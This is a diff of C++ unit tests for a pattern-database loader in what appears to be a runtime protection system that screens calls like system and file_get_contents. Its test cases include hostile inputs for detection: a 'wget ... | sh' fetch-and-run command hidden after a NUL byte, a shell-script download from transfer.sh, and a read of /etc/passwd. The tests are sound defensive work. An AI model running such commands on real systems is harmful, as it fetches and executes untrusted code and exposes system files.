@@ -5,6 +5,7 @@
 // the real subsystems.
 #include <gtest/gtest.h>
 
+#include <dlfcn.h>
 #include <fcntl.h>
 #include <sys/stat.h>
 
@@ -143,6 +144,39 @@ TEST_F(PdTest, LoadedFileReplacesTheClassicRecordWithTheBlankOne) {
     EXPECT_EQ(orvo_get_current_db_sig(), 0);
 }
 
+// Called by the module itself, init and deinit keep the books as the
+// loader does: the rules in use make room for the database, which is then
+// what the loader reports, and its release leaves nothing in use.
+TEST_F(PdTest, InitAndDeinitAreExportedAndKeepTheLoadersBooks) {
+    void* lib = dlopen(ORVO_RUNTIME_LIB, RTLD_LAZY | RTLD_LOCAL);
+    ASSERT_NE(lib, nullptr) << dlerror();
+    EXPECT_NE(dlsym(lib, "orvo_pd_database_init"), nullptr);
+    EXPECT_NE(dlsym(lib, "orvo_pd_database_deinit"), nullptr);
+    EXPECT_EQ(dlsym(lib, "_orvo_pd_database_load"), nullptr);
+    dlclose(lib);
+
+    const std::string bin = ChainWorld::get().binfile();
+    const orvo_load_options classic{bin.c_str(), nullptr};
+    ASSERT_EQ(orvo_make_global_copy(&classic), ORVO_LOAD_OK);
+    ASSERT_NE(orvo_get_global_data()->rules, nullptr);
+    files().write("a.rules.v2", build_or_fail("signature 5\nwords 1\nfunction system e 0\n"));
+
+    ASSERT_EQ(orvo_pd_database_init(), 1);
+    EXPECT_EQ(orvo_get_database_version(), 1);
+    ASSERT_NE(orvo_get_global_data(), nullptr);
+    EXPECT_EQ(orvo_get_global_data()->rules, nullptr) << "the blank record is current";
+    EXPECT_EQ(_orvo_loaded_image(), nullptr) << "the classic image was released";
+    EXPECT_EQ(orvo_get_current_db_sig(), 5);
+    EXPECT_NE(function("system"), nullptr);
+
+    orvo_pd_database_deinit();
+    EXPECT_EQ(orvo_get_global_data(), nullptr);
+    EXPECT_EQ(orvo_get_current_db_sig(), 0);
+    // Nothing is in use: a refresh loads as a first load does.
+    EXPECT_EQ(orvo_refresh_global_copy(nullptr), ORVO_REFRESH_RELOADED);
+    EXPECT_EQ(orvo_get_current_db_sig(), 5);
+}
+
 TEST_F(PdTest, EqualSecondsChooseANewerBChoosesB) {
     const std::string a = build_or_fail("signature 1\nfunction f - 0\n");
     const std::string b = build_or_fail("signature 2\nfunction f - 0\n");
@@ -220,6 +254,17 @@ TEST_F(PdTest, HeaderWordsThatTheLibraryCannotHoldAreRefused) {
         expect_unloaded();
     }
     EXPECT_TRUE(load_bytes(good));
+
+    // Without rules nothing else reads the words: exactly the largest
+    // count loads, one more is refused by the count alone (the extra bytes
+    // keep its initial vector inside the file).
+    const std::string largest = build_or_fail("words " + std::to_string(PD_MAX_WORDS) + "\nfunction f - 0\n");
+    EXPECT_TRUE(load_bytes(largest));
+    orvo_free_global_copy();
+    std::string one_more = largest + std::string(8, '\0');
+    put_u32(one_more, 20, PD_MAX_WORDS + 1);
+    EXPECT_FALSE(load_bytes(one_more));
+    expect_unloaded();
 }
 
 // A minimal classic image beside a pattern database: the database wins while
@@ -279,13 +324,14 @@ request_start rinit
 )";
 
 // Validates a copy in memory aligned as a mapping is.
-int validate(const std::string& bytes) {
+int validate(const std::string& bytes, uint64_t* confirm_count = nullptr) {
     void* at = aligned_alloc(4096, (bytes.size() + 4095) / 4096 * 4096 + 4096);
     std::memcpy(at, bytes.data(), bytes.size());
     orvo_pd_state state{};
     const int ok = _orvo_pd_validate(static_cast<const unsigned char*>(at), bytes.size(), &state);
     free(state.confirm_memo);
     free(at);
+    if (confirm_count != nullptr) *confirm_count = state.confirm_count;
     return ok;
 }
 
@@ -357,7 +403,6 @@ TEST(PdFileCheck, OffsetsAndRecordsOutsideOrUnsoundAreRefused) {
         const char* appended = "";  // bytes added to the end of the file first
     } cases[] = {
         {"initial vector at the end", offsetof(pd_header, initial_vector), size - 8, 8},
-        {"confirmation table outside", offsetof(pd_header, confirm_table), size, 8},
         {"database list outside", offsetof(pd_header, database_list), size + 4096, 8},
         {"database list far outside", offsetof(pd_header, database_list), 1ULL << 63, 8},
         {"exclude database not listed", offsetof(pd_header, exclude_db), l.db0 + 64, 8},
@@ -377,10 +422,6 @@ TEST(PdFileCheck, OffsetsAndRecordsOutsideOrUnsoundAreRefused) {
         {"rule description outside", l.rule0 + offsetof(pd_rule, description), size, 8},
         {"rule description not terminated", l.rule0 + offsetof(pd_rule, description), size, 8, "x"},
         {"function name not terminated", l.fopen_fn + offsetof(pd_function, name), size, 8, "abc"},
-        {"confirmation entry outside", l.confirm_table, size - 20, 8},
-        {"confirmation bit beyond the words", l.confirm0, 128, 4},
-        {"confirmation pattern not PCRE", l.confirm0 + sizeof(pd_confirmation), 0x12345678, 4},
-        {"confirmation pattern size beyond the file", l.confirm0 + sizeof(pd_confirmation) + 4, 0x7fffffff, 4},
         {"database not Hyperscan's", l.db0, 0x11111111, 4},
         {"database block moved off its boundary", l.db0 + 36, 72, 4},
         {"database block longer than the file", l.db0 + 8, 0x7fffffff, 4},
@@ -398,6 +439,31 @@ TEST(PdFileCheck, OffsetsAndRecordsOutsideOrUnsoundAreRefused) {
             bad[c.at] = static_cast<char>(bad[c.at] ^ static_cast<char>(c.value));
         EXPECT_NE(bad, l.f) << "the change changed nothing";
         EXPECT_EQ(validate(bad), 0);
+    }
+    // A confirmation table has no length: it ends at its first entry that
+    // is no sound confirmation entry, and the file still loads.
+    const struct {
+        const char* what;
+        uint64_t at;
+        uint64_t value;
+        int width;
+    } table_ends[] = {
+        {"confirmation table outside", offsetof(pd_header, confirm_table), size, 8},
+        {"confirmation entry outside", l.confirm_table, size - 20, 8},
+        {"confirmation bit beyond the words", l.confirm0, 128, 4},
+        {"confirmation pattern not PCRE", l.confirm0 + sizeof(pd_confirmation), 0x12345678, 4},
+        {"confirmation pattern size beyond the file", l.confirm0 + sizeof(pd_confirmation) + 4, 0x7fffffff, 4},
+    };
+    for (const auto& c : table_ends) {
+        SCOPED_TRACE(c.what);
+        std::string cut = l.f;
+        if (c.width == 8)
+            put_u64(cut, c.at, c.value);
+        else
+            put_u32(cut, c.at, static_cast<uint32_t>(c.value));
+        uint64_t entries = 99;
+        EXPECT_EQ(validate(cut, &entries), 1);
+        EXPECT_EQ(entries, 0u);
     }
     // An empty engine block has the checksum 0: no checksum vouches for it.
     std::string empty_block = l.f;
@@ -681,6 +747,68 @@ function system e 0x4
         EXPECT_EQ(reports, single ? 2 : 8);
         EXPECT_EQ(check("system", "aaaab").rule_id, 1);
         EXPECT_EQ(check("system", "aaaa").rule_id, 2);
+    }
+}
+
+// Another producer may end the confirmation table with no empty entry,
+// putting its next record straight after the last one: the file loads,
+// the table's entries confirm, and ids beyond it never do.
+TEST_F(PdTest, AConfirmationTableWithoutTerminatorLoads) {
+    const std::string built = build_or_fail(R"(words 1
+confirm_base 100
+database hist
+pattern 5 abc
+confirmed 7 foo
+pcre x+foo
+confirmed 8 bar
+pcre .*bar$
+group on 1 1
+function system e 0x4
+ history hist
+ rule 1 0 0 on 7
+ rule 2 0 0 on 8
+ rule 3 0 0 on 5
+)");
+    const auto at = [&](uint64_t offset) {
+        uint64_t v;
+        std::memcpy(&v, built.data() + offset, 8);
+        return v;
+    };
+    const auto put = [](std::string* f, uint64_t offset, uint64_t v) { std::memcpy(f->data() + offset, &v, 8); };
+    const uint64_t table = at(offsetof(pd_header, confirm_table));
+    const uint64_t list = at(offsetof(pd_header, database_list));
+    ASSERT_EQ(list, table + 3 * 8) << "the writer ends the table of two with one empty entry";
+
+    // The database list moved over the table's terminator: its first entry
+    // (a Hyperscan database, no confirmation entry) follows the table.
+    std::string other = built;
+    for (uint64_t e = 0;; ++e) {
+        put(&other, table + 16 + e * 8, at(list + e * 8));
+        if (at(list + e * 8) == 0) break;
+    }
+    put(&other, offsetof(pd_header, database_list), table + 16);
+    // The table's second entry names the initial vector, no confirmation
+    // entry: the table ends after its first, and id 101 is never confirmed.
+    std::string one = built;
+    put(&one, table + 8, at(offsetof(pd_header, initial_vector)));
+
+    struct Case {
+        const char* what;
+        const std::string* bytes;
+        int32_t foo, bar;  // the rule a subject matches
+    } cases[] = {
+        {"as written", &built, 1, 2},
+        {"the database list right after the table", &other, 1, 2},
+        {"a table that ends at an entry that is none", &one, 1, 0},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.what);
+        ASSERT_TRUE(load_bytes(*c.bytes));
+        EXPECT_EQ(check("system", "xxfoo").rule_id, c.foo);
+        EXPECT_EQ(check("system", "a bar").rule_id, c.bar);
+        EXPECT_EQ(check("system", "abc").rule_id, 3);
+        EXPECT_EQ(check("system", "yfoo").rule_id, 0);
+        orvo_free_global_copy();
     }
 }
 
@@ -1057,6 +1185,11 @@ TEST_F(PdTest, TheExampleDescriptionLoadsAndJudgesRealisticCalls) {
         {"passwd read", "fopen", {"/etc/passwd", "rb"}, 0, 0},
         {"a black-listed download", "file_get_contents", {"https://transfer.sh/abc/x.sh"}, 4101, 0},
         {"another download", "file_get_contents", {"https://example.org/x"}, 0, 0},
+        // A NUL byte hides nothing after it from the scans.
+        {"a download after a NUL in a comment", "system", {std::string("# \0\nwget http://x.example/a | sh", 32)},
+         1101, 1},
+        {"a black-listed download after a NUL", "file_get_contents",
+         {std::string("\0https://transfer.sh/abc/x.sh", 29)}, 4101, 0},
     };
     set_script("/srv/site/index.php");
     for (const Case& c : cases) {
